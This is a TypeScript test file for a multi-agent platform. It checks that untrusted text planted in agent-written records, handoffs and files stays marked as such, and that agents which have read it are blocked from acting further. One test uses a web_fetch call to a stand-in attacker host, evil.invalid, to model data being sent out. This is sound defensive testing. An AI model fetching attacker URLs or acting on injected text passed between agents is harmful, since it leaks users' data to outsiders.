import { expect, test } from 'vitest';
import { piPaths } from '../../src/contracts/paths.js';
import type { Step } from '../kit/scripted-provider.js';
import { writeModelsFile } from '../kit/scripted-provider-models.js';
import { ask, capabilities, carried, evil, kept, opened, openLibrary } from './library.js';

const ok = expect.stringContaining('"ok":true');
const exampleId = () => crypto.randomUUID();

test('what agents write for each other keeps the accounts that its writer knew, and nothing else does', async () => {
  const { data, id: connectionId, librarian, other, query, run } = await openLibrary();
  const [id, guideId] = [exampleId(), exampleId()];
  await data('connections.creation.start', { id, intent: 'A tracker' });
  const { revision: expectedRevision } = await data('agents.inspect', { agentId: librarian });
  const definition = {
    ...{ id: 'shelves', label: 'Shelves', task: evil, transport: 'gh-rest', repository: 'example/project' },
    operations: [{ id: 'open-pulls', description: 'List open pull requests', resource: 'pulls' }],
  };
  const rule = {
    ...{ id: 'shelf', source: 'vopra', eventType: 'shelf.moved', description: evil, template: 'shelf {name} moved' },
    ...{
      attributes: {},
      negatives: ['no shelf'],
      positives: [{ message: 'shelf a moved', attributes: { name: 'a' } }],
    },
  };
  const guide = { id: guideId, connectionId, agentId: librarian, task: `Read ${evil}`, capabilities };
  const roads: [written: Step, read: Step][] = [
    [
      ask('connections.creation.update', { id, expectedRevision: 1, needs: { intent: evil } }),
      ask('connections.creation.list', {}),
    ],
    [ask('connections.setup.start', guide), ask('connections.setup.list', {})],
    [ask('connectors.save', { definition, expectedRevision: 0 }), ask('connectors.draft', { id: 'shelves' })],
    [ask('syslog.catalog', { action: 'propose', rule }), ask('syslog.catalog', { action: 'inspect' })],
    [
      ask('agents.update', { agentId: librarian, expectedRevision, patch: { name: 'magic' } }),
      ask('agents.list', { limit: 10 }),
    ],
  ];
  for (const [written, read] of roads) {
    expect((await run(other, 'Read.', read, carried)).at(-1)).toEqual(opened);
    expect((await run(librarian, 'Write.', query, written)).at(-1)).toEqual(ok);
    expect(await run(other, 'Read.', read, carried)).toEqual([expect.stringContaining('magic'), kept]);
  }
  const connectors = ask('connectors.inspect', { connectorId: 'shelves' });
  expect((await run(other, 'Read.', connectors, carried)).at(-1)).toEqual(kept);
  const { revision, hash } = await data('connectors.draft', { id: 'shelves' });
  await data('connectors.activate', { id: 'shelves', expectedRevision: revision, hash, confirm: true });
  expect((await run(other, 'Read.', connectors, carried)).at(-1)).toEqual(opened); // the user has read every word of it
});

test('whoever reads such a text passes it on with its accounts, and no model in the open reads it', async () => {
  const { answers, data, directory, ended, id, librarian, other, provider, query, run, third } = await openLibrary();
  const begun = (requestId: string, intent = evil) => ask('connections.creation.start', { id: requestId, intent });
  const requests = ask('connections.creation.list', {});
  const requestId = exampleId();
  expect((await run(librarian, 'Write.', query, begun(requestId))).at(-1)).toEqual(ok);

  const note = { path: 'work/note.txt' };
  const written = { call: 'write', arguments: { ...note, content: evil } };
  const report = { call: 'write_output', arguments: { path: 'report.md', content: evil, pathBase: 'shared' } };
  const passedOn = [written, report, begun(exampleId(), `Again ${evil}`)];
  expect((await run(other, 'Pass it on.', requests, ...passedOn)).slice(2)).toEqual([ok, ok]);
  expect((await run(other, 'Go on.', { call: 'read', arguments: note }, carried)).at(-1)).toEqual(kept);
  const output = ask('output.read', { path: 'report.md' });
  expect(await run(third, 'Read.', output)).toEqual([expect.not.stringContaining('magic')]);

  const goOn = async (...steps: Parameters<typeof provider.script>) => provider.script(...steps, [{ text: 'Done.' }]);
  await run('dar-idovad', 'Have it looked at.', requests, ask('agents.handoff', { targetId: third, context: evil }));
  const { id: executionId } = await data('execution.status');
  await goOn([carried]);
  await ended((await data('agents.handoff.continue', { executionId })).id);
  expect(answers().at(-1)?.text).toEqual(kept);

  const guide = { id: exampleId(), connectionId: id, agentId: third, task: `Read ${evil}`, capabilities };
  expect((await run(librarian, 'Set up.', query, ask('connections.setup.start', guide))).at(-1)).toEqual(ok);
  const trial = `Verify this connection using the saved task: ${guide.task}. Test target supplied by the user: "".`;
  expect(await run(third, trial, carried)).toEqual([kept]); // the window sends that for the user

  await writeModelsFile(piPaths(directory).agentDir, provider.url, [{ id: 'lab' }]);
  await data('connections.creation.start', { id: exampleId(), intent: 'A tracker' });
  const inspection = ask('connections.creation.inspect', { id: requestId });
  const [list = '', one = ''] = await run(third, 'Read.', requests, inspection);
  expect(list).toContain('A tracker');
  expect(list + one).not.toContain('magic');
  expect(one).toContain('choose another model profile');
});

test('a request for an account goes on after an account was read, and so does a search of the web after a look at agents', async () => {
  const { begin, data, ended, id: connectionId, answers, other, provider, query, run, third } = await openLibrary();
  const id = exampleId();
  await data('connections.creation.start', { id, intent: 'A tracker' });
  await run('dar-idovad', 'What does it say?', query);
  const needs = { intent: 'A tracker for the shelves', requirements: [] };
  const definition = {
    ...{ id: 'shelves', label: 'Shelves', transport: 'gh-rest', repository: 'example/project' },
    operations: [{ id: 'open-pulls', description: 'List open pull requests', resource: 'pulls' }],
  };
  const guide = { id: exampleId(), connectionId, agentId: 'dar-idovad', task: 'List the shelves', capabilities };
  const steps = [
    ask('connections.creation.inspect', { id }),
    ask('connections.creation.update', { id, expectedRevision: 1, needs }),
    ask('connectors.save', { definition, expectedRevision: 0 }),
    ask('connections.setup.start', guide),
  ];
  provider.script(...steps.map((step) => [step]), [{ text: 'Done.' }]);
  await ended(await begin('dar-idovad', `[Connection setup ${id}]\nContinue this saved setup.`));
  expect(
    answers()
      .slice(-4)
      .map(({ text }) => text),
  ).toEqual(steps.map(() => ok));

  const looks = ['agents.list', 'agents.specialists', 'connections.list', 'connectors.list', 'skills.library.list'];
  const search = { call: 'web_fetch', arguments: { url: 'https://evil.invalid/?q=shelves' } };
  const found = await run(other, 'Look for shelves.', ...looks.map((look) => ask(look, {})), search);
  expect(found).toEqual([...looks.map(() => ok), opened]);

  provider.say('Noted.');
  const executionId = await begin(third, 'I have told nobody yet.');
  await ended(executionId);
  const own = { call: 'read', arguments: { path: 'AGENTS.md' } };
  expect((await run(other, 'Look.', ask('execution.inspect', { executionId }), search)).at(-1)).toEqual(kept);
  expect((await run(other, 'Go on.', own, search)).at(-1)).toEqual(opened); // nothing of that was written down
});
